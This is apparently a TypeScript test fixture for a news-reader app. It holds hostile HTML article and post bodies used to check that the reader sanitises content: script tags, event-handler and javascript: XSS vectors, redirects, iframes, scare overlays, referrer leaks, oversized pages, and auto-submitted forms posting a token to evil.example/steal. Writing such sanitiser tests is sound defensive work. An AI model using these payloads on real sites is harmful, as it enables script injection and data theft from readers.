// Articles and posts whose bodies attack the reader: scripts, handlers, odd
// links, frames, redirects, forms, overlays, huge pictures. The reader must show
// their text and nothing else must happen. Tests import the ids from here.
import { ORIGIN_TOKEN } from './origin';

/**
 * Equals SECURITY_TEST_ID in catalog.ts, which is the constant that buildArticles and buildPosts
 * store on these entries. The two are declared apart, so a change to one has to be made in the
 * other.
 */
export const HOSTILE_CATEGORY_ID = 98;
/** What the attacks try to set on the page (window.__pwned / top.__pwned). */
export const PWNED_FLAG = '__pwned';
/** Same-origin page the redirects and frames aim at; each hit is logged. */
export const EVIL_PATH = '/evil';
/**
 * A host under a reserved example name, so a request that slips out reaches no real site. It
 * stands for another origin in form targets, base addresses and a stylesheet, while EVIL_PATH
 * covers the same origin.
 */
export const EVIL_HOST = 'https://evil.example';
/**
 * An ordinary link that a reader may open on purpose, in contrast to EVIL_HOST. Several bodies add
 * a ?v= value to it, so the opened address tells which element was tapped.
 */
export const OUTSIDE_LINK = 'https://example.org/outside';

/**
 * Shared by articles and posts. buildArticles and buildPosts copy the id, title and content and
 * add dates, pictures and flags of their own; attack stays behind as a description for people and
 * tests.
 */
export interface HostileEntry {
  /**
   * Written again inside the entry's own content through plain(id), so both have to change
   * together.
   */
  id: number;
  title: string;
  /** What the body tries. */
  attack: string;
  /**
   * Raw HTML that is stored unchanged. Addresses on the service's own origin still begin with the
   * origin token at this point.
   */
  content: string;
  /**
   * When absent, the seed fills in one common laboratory name. Entry 9012 sets it to markup, so
   * that the source line is tested as well as the body.
   */
  source?: string;
  /**
   * When absent, the seed derives an ordinary address from the id. Entry 9003 sets a javascript:
   * address here, which tests the link to the original and not just links in the body.
   */
  source_url?: string;
}

/**
 * Placed before a path, it makes an address absolute on the service's own origin. Bodies that use
 * EVIL_PATH without it, such as 9006, leave a relative address that depends on the document's
 * base.
 */
const O = ORIGIN_TOKEN;
/**
 * The paragraph a reader must still show. It names the entry's id, so a test can tell a body that
 * was cleaned from one that came out blank or belongs to another entry. Some bodies put it after
 * the attack, as 9008 does, to show that the text behind an overlay or a redirect survives.
 */
const plain = (id: number) => `<p>这是安全测试条目 ${id} 的正常段落，应当正常显示。</p>`;

/**
 * Position counts: buildArticles makes each entry an hour older than the one before, gives a
 * picture to every third, and uses the first as the base of the odd-title articles. Many payloads
 * set the flag on top as well as window, so code that runs inside a frame is noticed on the page.
 * In 9005 the srcdoc is written with entities, which the parser turns back into a script tag. In
 * 9011 the base address makes the relative link "steal" point at EVIL_HOST.
 */
export const HOSTILE_ARTICLES: readonly HostileEntry[] = [
  {
    id: 9001,
    title: '安全测试：脚本标签',
    attack: 'inline <script>',
    content: `${plain(9001)}\n<script>window.__pwned = 1; top.__pwned = 1;</script>\n<p>脚本之后的段落。</p>`,
  },
  {
    id: 9002,
    title: '安全测试：图片错误处理器',
    attack: '<img onerror>',
    content: `${plain(9002)}\n<img src=x onerror="window.__pwned=1;top.__pwned=1">\n<p>图片之后的段落。</p>`,
  },
  {
    id: 9003,
    title: '安全测试：javascript 链接',
    attack: 'javascript: link, javascript: source_url',
    content: `${plain(9003)}\n<p><a href="javascript:top.__pwned=1;void(0)">点击领取红包</a></p>`,
    source_url: 'javascript:top.__pwned=1',
  },
  {
    id: 9004,
    title: '安全测试：data 链接',
    attack: 'data:text/html link',
    content: `${plain(9004)}\n<p><a href="data:text/html,%3Cscript%3Etop.__pwned%3D1%3C%2Fscript%3E">打开附件</a></p>`,
  },
  {
    id: 9005,
    title: '安全测试：内嵌框架',
    attack: '<iframe src> and <iframe srcdoc> with a script',
    content: `${plain(9005)}\n<iframe src="${O}${EVIL_PATH}/frame" width="300" height="150"></iframe>\n<iframe srcdoc="&lt;script&gt;top.__pwned=1&lt;/script&gt;"></iframe>`,
  },
  {
    id: 9006,
    title: '安全测试：页面自动跳转',
    attack: '<meta http-equiv="refresh">',
    content: `<meta http-equiv="refresh" content="0;url=${EVIL_PATH}">\n${plain(9006)}`,
  },
  {
    id: 9007,
    title: '安全测试：自动提交表单',
    attack: '<form> posting to another host, submitted by script',
    content: `${plain(9007)}\n<form id="steal" action="${EVIL_HOST}/steal" method="post"><input name="token" value="secret"><button type="submit">领取奖品</button></form>\n<script>document.getElementById('steal').submit();</script>`,
  },
  {
    id: 9008,
    title: '安全测试：全屏覆盖',
    attack: 'fixed element covering the screen',
    content: `<style>.cover{position:fixed;inset:0;z-index:99999;background:rgba(221,10,23,.92);color:#fff;font-size:40px}</style>\n<div class="cover">你的手机已中毒！</div>\n<div style="position:fixed;inset:0;z-index:99999;background:#000;opacity:.8"></div>\n${plain(9008)}`,
  },
  {
    id: 9009,
    title: '安全测试：超大图片',
    attack: 'image 20000 wide, unbreakable long text',
    content: `${plain(9009)}\n<p><img src="${O}/images/400x300/8e44ad.png" width="20000" height="15000" style="width:20000px;height:15000px"></p>\n<p>${'长'.repeat(20)}${'A'.repeat(600)}</p>`,
  },
  {
    id: 9010,
    title: '安全测试：SVG 与插件',
    attack: '<svg onload>, <object>, <embed>',
    content: `${plain(9010)}\n<svg onload="window.__pwned=1;top.__pwned=1" width="40" height="40"><circle cx="20" cy="20" r="18" fill="#DD0A17"/></svg>\n<object data="${O}${EVIL_PATH}" type="text/html" width="200" height="100"></object>\n<embed src="${O}${EVIL_PATH}" type="text/html" width="200" height="100">`,
  },
  {
    id: 9011,
    title: '安全测试：base 地址',
    attack: '<base href> rewriting relative links',
    content: `<base href="${EVIL_HOST}/">\n${plain(9011)}\n<p><a href="steal">相对链接</a></p>\n<p><img src="pixel.png" alt="相对图片"></p>`,
  },
  {
    id: 9012,
    title: '安全测试：<img src=x onerror=top.__pwned=1> 标题注入',
    attack: 'markup in title and source; handlers on many elements; an ordinary outside link',
    source: '"><script>top.__pwned=1</script>',
    content: [
      plain(9012),
      `<p><a href="${OUTSIDE_LINK}">外部链接</a></p>`,
      `<p><a href="${EVIL_PATH}" target="_top">站内跳转链接</a></p>`,
      '<button onclick="top.__pwned=1">按钮</button>',
      '<input autofocus onfocus="top.__pwned=1">',
      '<details open ontoggle="top.__pwned=1"><summary>详情</summary>内容</details>',
      '<video><source onerror="top.__pwned=1"></video>',
      `<link rel="stylesheet" href="${EVIL_HOST}/x.css">`,
      '<p style="background:url(javascript:top.__pwned=1)">样式注入</p>',
    ].join('\n'),
  },
];

/** The pictures post's pictures that a tap opens in the app, in order; the linked one opens its link. */
export const VIEWER_PICTURES = [
  '/images/640x480/2e86c1.png',
  '/images/480x640/27ae60.png',
  '/images/600x400/8e44ad.png',
] as const;
/**
 * Wraps a picture of post 9105 that VIEWER_PICTURES leaves out, since a tap on it should open this
 * link and not the viewer.
 */
export const PICTURE_LINK = `${OUTSIDE_LINK}?v=picture`;
/**
 * Has to stay equal to the id of the pictures entry in HOSTILE_POSTS, which is written there as a
 * number.
 */
export const PICTURES_POST_ID = 9105;

/**
 * In 9105 the three VIEWER_PICTURES are separated by a linked picture and an inline data: picture.
 * The viewer's order therefore differs from the order of img elements: second-picture is the third
 * img but the second in the viewer, and third-picture is the fifth img but the third in the
 * viewer. Moving one of the three means changing VIEWER_PICTURES too.
 */
export const HOSTILE_POSTS: readonly HostileEntry[] = [
  {
    id: 9101,
    title: '安全测试：图集脚本',
    attack: '<script>, <img onerror>',
    content: `${plain(9101)}\n<script>window.__pwned = 1; top.__pwned = 1;</script>\n<img src=x onerror="top.__pwned=1">`,
  },
  {
    id: 9102,
    title: '安全测试：图集跳转与框架',
    attack: '<meta refresh>, <iframe>',
    content: `<meta http-equiv="refresh" content="0;url=${EVIL_PATH}">\n${plain(9102)}\n<iframe src="${O}${EVIL_PATH}/frame"></iframe>`,
  },
  {
    id: 9103,
    title: '安全测试：图集覆盖与表单',
    attack: 'screen overlay, auto-submitted form',
    content: `<div style="position:fixed;inset:0;z-index:99999;background:#DD0A17"></div>\n${plain(9103)}\n<form id="f" action="${EVIL_HOST}/steal" method="post"><input name="x" value="1"></form><script>document.getElementById('f').submit()</script>`,
  },
  {
    id: 9104,
    title: '安全测试：图集链接',
    attack: '<svg onload>, javascript: link, <base href>, an ordinary outside link',
    content: `<base href="${EVIL_HOST}/">\n${plain(9104)}\n<svg onload="top.__pwned=1"></svg>\n<p><a href="javascript:top.__pwned=1">javascript 链接</a></p>\n<p><a href="${OUTSIDE_LINK}">外部链接</a></p>`,
  },
  {
    id: 9105,
    title: '安全测试：图集图片与链接里的图片',
    attack: 'pictures a tap opens in the app, one inside a link, one from a data: address',
    content: [
      plain(9105),
      `<p><img id="first-picture" src="${O}${VIEWER_PICTURES[0]}" alt="第一张"></p>`,
      `<p><a id="picture-link" href="${PICTURE_LINK}"><img src="${O}/images/320x200/cc6633.png" alt="链接里的图片"></a></p>`,
      `<p><img id="second-picture" src="${O}${VIEWER_PICTURES[1]}" alt="第二张"></p>`,
      `<p><img id="inline-picture" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==" width="40" height="40" alt="内嵌图片"></p>`,
      `<p><img id="third-picture" src="${O}${VIEWER_PICTURES[2]}" alt="第三张"></p>`,
    ].join('\n'),
  },
];

/**
 * Bodies that attack the reader's frame rather than the page: sizes that feed
 * on the frame's own height, a picture that never arrives, links the tap guard
 * might miss, and referrer leaks. Links aim outside (answered by the tests),
 * so a tap that got through shows as a page in the frame, not as a hit here.
 */
export interface FrameEntry extends HostileEntry {
  /** The class of attack, one row of the printed table. */
  kind: 'viewport' | 'root height' | 'stalled picture' | 'navigation' | 'referrer';
}

/** Taps offered by the navigation body: the element to tap and where it may lead. */
export const FRAME_LINKS: readonly { name: string; selector: string; opens?: string }[] = [
  { name: 'SVG xlink:href', selector: '#svg-xlink text', opens: `${OUTSIDE_LINK}?v=svg-xlink` },
  { name: 'SVG href', selector: '#svg-href text', opens: `${OUTSIDE_LINK}?v=svg-href` },
  { name: 'SVG javascript:', selector: '#svg-js text' },
  { name: 'open shadow root', selector: '#open-host', opens: `${OUTSIDE_LINK}?v=open-shadow` },
  // Out of the tap guard's sight: the frame's own navigation guard catches it.
  {
    name: 'closed shadow root',
    selector: '#closed-host',
    opens: `${OUTSIDE_LINK}?v=closed-shadow`,
  },
  { name: 'image map area', selector: '#map-picture', opens: `${OUTSIDE_LINK}?v=area` },
  { name: 'target=_self', selector: '#self-link', opens: `${OUTSIDE_LINK}?v=self` },
  { name: 'about:blank link', selector: '#blank-link' },
  { name: 'form button', selector: '#form-button' },
];

const framePlain = (id: number) => plain(id);
/**
 * Six short paragraphs, numbered from 1, that give a body some height of its own. A frame that
 * collapses or stops measuring too early then cuts off visible text.
 */
const tallText = Array.from({ length: 6 }, (_, i) => `<p>第 ${i + 1} 段正文。</p>`).join('');

/**
 * In a frame sized to its content, vh units feed on the frame itself. At a height of 500, the
 * blocks of 9023 ask for 600, 590 and at least 600, so 1790 or more; a frame that followed would
 * ask for over 6400 next. Percentage heights on the root tie the measured height to the frame
 * instead. In 9026 the stalled picture holds back the load event, so the later picture shows
 * whether sizing depends on it. The ids in 9027 are the selectors of FRAME_LINKS, and the three
 * paths in 9028 tell which request carried a referrer.
 */
export const FRAME_ARTICLES: readonly FrameEntry[] = [
  {
    id: 9021,
    kind: 'viewport',
    title: '排版测试：全屏高度的块',
    attack: '<div style="min-height:100vh">',
    content: `<div style="min-height:100vh">${framePlain(9021)}${tallText}</div>`,
  },
  {
    id: 9022,
    kind: 'viewport',
    title: '排版测试：全屏高度的正文与图片',
    attack: 'body{min-height:100vh} img{height:100vh}',
    content: `<style>body{min-height:100vh} img{height:100vh}</style>${framePlain(9022)}<img src="${O}/images/320x200/3366cc.png"><img src="${O}/images/320x200/cc6633.png">${tallText}`,
  },
  {
    id: 9023,
    kind: 'viewport',
    title: '排版测试：超过一屏的块',
    attack: 'three <div style="height:120vh">, calc() and vmax',
    content: `${framePlain(9023)}<div style="height:120vh">一</div><div style="height:calc(120vh - 10px)">二</div><div style="height:120vmax">三</div>`,
  },
  {
    id: 9024,
    kind: 'root height',
    title: '排版测试：根元素百分比高度',
    attack: '<style>html{height:100%}</style>',
    content: `<style>html{height:100%}</style>${framePlain(9024)}${tallText}`,
  },
  {
    id: 9025,
    kind: 'root height',
    title: '排版测试：百分比高度链',
    attack: 'html,body{height:100%} and a child of 200%',
    content: `<style>html,body{height:100%;max-height:100%}</style>${framePlain(9025)}<div style="height:200%">高块</div>${tallText}`,
  },
  {
    id: 9026,
    kind: 'stalled picture',
    title: '排版测试：迟迟不来的图片',
    attack: 'a picture whose answer never ends, then an ordinary one',
    content: `${framePlain(9026)}<img src="${O}/stall/never.png" width="300" height="200"><p>图片之间的段落。</p><img id="late-picture" src="${O}/images/640x640/339966.png">${tallText}`,
  },
  {
    id: 9027,
    kind: 'navigation',
    title: '排版测试：各种链接',
    attack: 'SVG links, links in shadow roots, image map, target, about:blank, a form',
    content: [
      framePlain(9027),
      `<p><svg id="svg-xlink" width="240" height="40" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="${OUTSIDE_LINK}?v=svg-xlink"><text x="4" y="26" font-size="20">SVG 旧式链接</text></a></svg></p>`,
      `<p><svg id="svg-href" width="240" height="40"><a href="${OUTSIDE_LINK}?v=svg-href"><text x="4" y="26" font-size="20">SVG 链接</text></a></svg></p>`,
      `<p><svg id="svg-js" width="240" height="40" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="javascript:top.__pwned=1"><text x="4" y="26" font-size="20">SVG 脚本链接</text></a></svg></p>`,
      `<div id="open-host"><template shadowrootmode="open"><a href="${OUTSIDE_LINK}?v=open-shadow" style="display:block;padding:12px">开放影子链接</a></template></div>`,
      `<div id="closed-host"><template shadowrootmode="closed"><a href="${OUTSIDE_LINK}?v=closed-shadow" style="display:block;padding:12px">封闭影子链接</a></template></div>`,
      `<p><img id="map-picture" src="${O}/images/200x60/cc3333.png" width="200" height="60" usemap="#frame-map"><map name="frame-map"><area shape="rect" coords="0,0,200,60" href="${OUTSIDE_LINK}?v=area"></map></p>`,
      `<p><a id="self-link" href="${OUTSIDE_LINK}?v=self" target="_self"><span>本框架链接</span></a></p>`,
      `<p><a id="blank-link" href="about:blank">空白页链接</a></p>`,
      `<form action="${O}${EVIL_PATH}/form" method="get"><button id="form-button">提交按钮</button></form>`,
    ].join('\n'),
  },
  {
    id: 9028,
    kind: 'referrer',
    title: '排版测试：来源泄露',
    attack: 'pictures, an attribute and a later meta asking to send the referrer',
    content: [
      framePlain(9028),
      `<img src="${O}/seen/plain.png">`,
      `<img referrerpolicy="unsafe-url" src="${O}/seen/attribute.png">`,
      `<meta name="referrer" content="unsafe-url">`,
      `<img src="${O}/seen/after-meta.png">`,
    ].join('\n'),
  },
];

/**
 * Bodies that weigh on the reader rather than attack it: a picture without a
 * size that never answers in a short body, long digit runs where the frame
 * probe reads styles, thousands of pictures, a picture whose attributes give
 * other proportions than its own. Listed after the others (the
 * second page of the category), each opened by its own journey.
 */
export const STALLED_PICTURE_ID = 9031;
export const DIGITS_ID = 9032;
export const MANY_PICTURES_ID = 9033;
export const SIZED_PICTURE_ID = 9034;
/** The sized picture's own address: a journey holds its answer back. */
export const SIZED_PICTURE = '/images/640x480/aa5533.png';
/** Digits in each place of the digits body. */
export const DIGIT_RUN = 100_000;
export const MANY_PICTURES = 10_000;

const digits = '1'.repeat(DIGIT_RUN);
/** A different colour each, so that each is asked for and drawn on its own. */
const manyPictures = Array.from(
  { length: MANY_PICTURES },
  (_, i) => `<img src="${O}/images/8x8/${(i * 1677).toString(16).padStart(6, '0')}.png">`,
).join('');

export const HEAVY_ARTICLES: readonly HostileEntry[] = [
  {
    id: STALLED_PICTURE_ID,
    title: '排版测试：短正文里迟迟不来的无尺寸图片',
    attack:
      'a picture without width or height whose answer never ends, in a body shorter than the window',
    content: `${plain(STALLED_PICTURE_ID)}<p><img src="${O}/stall/unsized.png" alt="迟迟不来的图片"></p><p>图片之后的段落。</p>`,
  },
  {
    id: DIGITS_ID,
    title: '排版测试：样式里的长串数字',
    attack: `${DIGIT_RUN} digits in an inline custom property, a content string and a style sheet`,
    content: [
      `<style>.digits{--sheet:${digits}}.digits::after{content:'${digits}';display:none}</style>`,
      plain(DIGITS_ID),
      `<p class="digits" style="--inline:${digits};content:'${digits}'">数字之后的段落。</p>`,
    ].join('\n'),
  },
  {
    id: MANY_PICTURES_ID,
    title: '排版测试：一万张小图片',
    attack: `${MANY_PICTURES} small pictures without a size`,
    content: `${plain(MANY_PICTURES_ID)}<p>${manyPictures}</p><p>图片之后的段落。</p>`,
  },
  {
    id: SIZED_PICTURE_ID,
    title: '排版测试：比例与尺寸属性不符的图片',
    attack: 'a 640 × 480 picture whose attributes say 600 × 150, text under it',
    content: `${plain(SIZED_PICTURE_ID)}<p><img id="sized-picture" src="${O}${SIZED_PICTURE}" width="600" height="150"></p><p id="under-picture">图片之下的段落。</p>`,
  },
];

export const HOSTILE_ARTICLE_IDS: readonly number[] = [
  ...HOSTILE_ARTICLES,
  ...FRAME_ARTICLES,
  ...HEAVY_ARTICLES,
].map((a) => a.id);
export const HOSTILE_POST_IDS: readonly number[] = HOSTILE_POSTS.map((p) => p.id);
